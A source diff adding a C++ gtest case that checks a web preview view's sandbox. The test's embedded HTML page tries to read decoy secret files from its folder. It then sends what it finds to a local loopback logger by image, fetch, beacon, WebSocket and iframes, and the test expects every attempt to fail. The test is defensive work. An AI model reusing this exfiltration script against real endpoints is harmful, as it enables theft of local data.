@@ -1,5 +1,6 @@
 #include "Platform/WebPreviewView.h"
 
+#include "support/LoopbackHttpServer.h"
 #include "support/TestSupport.h"
 
 #include <gtest/gtest.h>
@@ -344,4 +345,87 @@ TEST_F(WebPreviewViewTest, ServedPagesSendFollowedLinksToTheBrowser)
     ASSERT_TRUE(clickUntilOpened(QPoint(100, 100)));
     EXPECT_EQ(opened.first(), QUrl(QStringLiteral("https://example.org/next")));
     EXPECT_EQ(view.url().scheme(), QString::fromLatin1(WebPreviewView::servedScheme()));
+}
+
+TEST_F(WebPreviewViewTest, ServedPagesShowTheirFolderButReadNoneOfItAndSendNothingOut)
+{
+    testing_support::LoopbackHttpServer logger;
+    QTemporaryDir root;
+    const QString site = root.filePath(QStringLiteral("site"));
+    ASSERT_TRUE(QDir().mkpath(site + QStringLiteral("/sub")));
+    ASSERT_TRUE(QDir().mkpath(site + QStringLiteral("/img")));
+    QImage image(4, 3, QImage::Format_RGB32);
+    image.fill(Qt::blue);
+    ASSERT_TRUE(image.save(site + QStringLiteral("/img/pic.png")));
+    ASSERT_TRUE(writeFile(site + QStringLiteral("/secret.txt"), "secret-beside"));
+    ASSERT_TRUE(writeFile(site + QStringLiteral("/sub/deep.txt"), "secret-below"));
+    // A valid script, were it run as one.
+    ASSERT_TRUE(writeFile(site + QStringLiteral("/config.env"), "LEAK = \"secret-env\";"));
+    ASSERT_TRUE(writeFile(site + QStringLiteral("/style.css"), "body { color: rgb(1, 2, 3); }"));
+    ASSERT_TRUE(writeFile(site + QStringLiteral("/frame.html"),
+                          "<script>parent.postMessage('frame up', '*');</script>"));
+    ASSERT_TRUE(writeFile(site + QStringLiteral("/page.js"), "window.pageScript = 'ran';"));
+
+    // The page tries every way it has to read a file of its folder, then sends what it got
+    // (and a probe, even when it got nothing) to the logger by image, fetch, beacon and
+    // WebSocket. What it can show is reported in its title.
+    const QString html = QStringLiteral(R"(<!DOCTYPE html><title>start</title>
+<link rel="stylesheet" href="style.css"><img id="pic" src="img/pic.png">
+<script src="config.env"></script><script src="page.js"></script>
+<iframe src="frame.html"></iframe>
+<script>
+function frameText(src) {
+  return new Promise(done => {
+    const frame = document.createElement('iframe');
+    frame.onload = () => {
+      let text = 'none';
+      try { text = frame.contentDocument.body.textContent.trim() || 'none'; } catch (e) {}
+      done(text);
+    };
+    frame.src = src;
+    document.body.appendChild(frame);
+    setTimeout(() => done('none'), 10000);
+  });
+}
+const frameUp = new Promise(done => {
+  addEventListener('message', event => { if (event.data === 'frame up') done('up'); });
+  setTimeout(() => done('silent'), 10000);
+});
+addEventListener('load', async () => {
+  const texts = [await frameText('secret.txt'), await frameText('sub/deep.txt')];
+  let fetched = 'none';
+  try { fetched = (await (await fetch('secret.txt', {mode: 'no-cors'})).text()) || 'none'; } catch (e) {}
+  texts.push(fetched);
+  const data = encodeURIComponent('probe,' + texts.join(','));
+  const out = '%1';
+  new Image().src = out + '/image?d=' + data;
+  fetch(out + '/fetch?d=' + data, {mode: 'no-cors'}).catch(() => {});
+  try { navigator.sendBeacon(out + '/beacon?d=' + data, data); } catch (e) {}
+  try { new WebSocket(out.replace('http', 'ws') + '/socket?d=' + data); } catch (e) {}
+  const sub = document.createElement('iframe');
+  sub.src = out + '/frame?d=' + data;
+  document.body.appendChild(sub);
+  // Frames of the page's own making try too.
+  const own = '<script>try { new WebSocket("' + out.replace('http', 'ws') + '/own-socket?d=' + data
+    + '"); } catch (e) {} new Image().src = "' + out + '/own-image?d=' + data + '";<\/script>';
+  for (const attribute of ['srcdoc', 'src']) {
+    const frame = document.createElement('iframe');
+    frame[attribute] = attribute === 'src' ? 'data:text/html,' + encodeURIComponent(own) : own;
+    document.body.appendChild(frame);
+  }
+  document.title = 'done read:' + texts.join('|') + ' style:' + getComputedStyle(document.body).color
+    + ' image:' + document.getElementById('pic').naturalWidth + ' frame:' + (await frameUp)
+    + ' script:' + window.pageScript + ' env:' + typeof LEAK;
+});
+</script>)")
+                             .arg(logger.baseUrl());
+    view.setJavaScriptEnabled(true);
+    view.setServedHtml(html, site, QStringLiteral("index.html"));
+    ASSERT_TRUE(waitUntil([&] { return view.title().startsWith(u"done"); }, loadWaitMs)) << qPrintable(view.title());
+    EXPECT_EQ(view.title().toStdString(), std::string("done read:none|none|none style:rgb(1, 2, 3) image:4 frame:up script:ran env:undefined"));
+    // Time for anything sent to arrive.
+    spinEventLoop(1500);
+    const QList<testing_support::LoopbackHttpServer::Request> arrived = logger.requests();
+    for (const auto &request : arrived)
+        ADD_FAILURE() << "reached the logger: " << request.target.constData();
 }
